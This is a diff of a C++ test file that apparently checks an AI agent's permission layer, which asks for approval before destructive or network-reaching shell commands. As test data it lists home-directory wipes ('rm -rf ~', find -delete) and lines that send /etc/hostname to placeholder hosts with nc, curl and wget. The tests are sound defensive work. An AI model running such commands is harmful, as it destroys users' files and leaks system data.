@@ -202,20 +202,24 @@ TEST_F(TurnLoopTest, ShellDeletionInTheHomeAsksUnderAStandingGrant) {
     testing::write_file(documents / "deep" / "notes.txt", "mine");
     const std::string wipe = "Recursively deletes your home directory or a folder inside it";
     const std::string find = "Deletes files under your home directory through find";
-    const std::pair<std::string, std::string> cases[] = {
-        {"rm -r -f ~/Documents", wipe},
-        {"rm -rf $HOME/Documents", wipe},
-        {"rm --recursive --force \"${HOME}/Documents\"", wipe},
-        {"rm -fR " + documents.string(), wipe},
-        {"cd /tmp && rm ~/Documents -r", wipe},
-        {"find ~/Documents -delete", find},
-        {"find $HOME -name '*.txt' -exec rm {} +", find},
-        {"rm -rf ~", "Recursively deletes your home directory"},
+    // What find hands its command is a file found in the home, known only when it runs.
+    const std::string found =
+        "bash touches your home folder through {}, a path that is only known when the command "
+        "runs. A standing permission does not cover it.";
+    const std::pair<std::string, std::vector<std::string>> cases[] = {
+        {"rm -r -f ~/Documents", {wipe}},
+        {"rm -rf $HOME/Documents", {wipe}},
+        {"rm --recursive --force \"${HOME}/Documents\"", {wipe}},
+        {"rm -fR " + documents.string(), {wipe}},
+        {"cd /tmp && rm ~/Documents -r", {wipe}},
+        {"find ~/Documents -delete", {find}},
+        {"find $HOME -name '*.txt' -exec rm {} +", {found, find}},
+        {"rm -rf ~", {"Recursively deletes your home directory"}},
     };
-    for (const auto& [command, reason] : cases) {
+    for (const auto& [command, expected] : cases) {
         const auto reasons = asks("bash", bash(command));
         ASSERT_TRUE(reasons) << command;
-        EXPECT_EQ(*reasons, std::vector<std::string>{reason}) << command;
+        EXPECT_EQ(*reasons, expected) << command;
         EXPECT_EQ(events("orchestrate:approval").back()["severity"], "destructive") << command;
     }
     EXPECT_EQ(testing::read_file(documents / "deep" / "notes.txt"), "mine");
@@ -237,9 +241,9 @@ TEST_F(TurnLoopTest, ShellEgressAsksByCommandNotByAddressText) {
          "Runs inline node code that uses the network (net)"},
         {"ruby -rsocket -e 'TCPSocket.new(\"h\", 9)'",
          "Runs inline ruby code that uses the network (socket)"},
-        {"nc 198.51.100.7 9 < /etc/hostname", "Opens a network connection with nc"},
-        {"echo x | socat - TCP:h:9", "Opens a network connection with socat"},
-        {"telnet h 23", "Opens a network connection with telnet"},
+        {"nc 198.51.100.7 9 < /etc/hostname", "Contacts 198.51.100.7"},
+        {"echo x | socat - TCP:h:9", "Contacts h"},
+        {"telnet h 23", "Contacts h"},
         {"U=ht; curl -d @/etc/hostname \"${U}tp://h/\"",
          "Sends data out with curl to an address the command builds"},
         {"wget --post-file=/etc/hostname $TARGET",
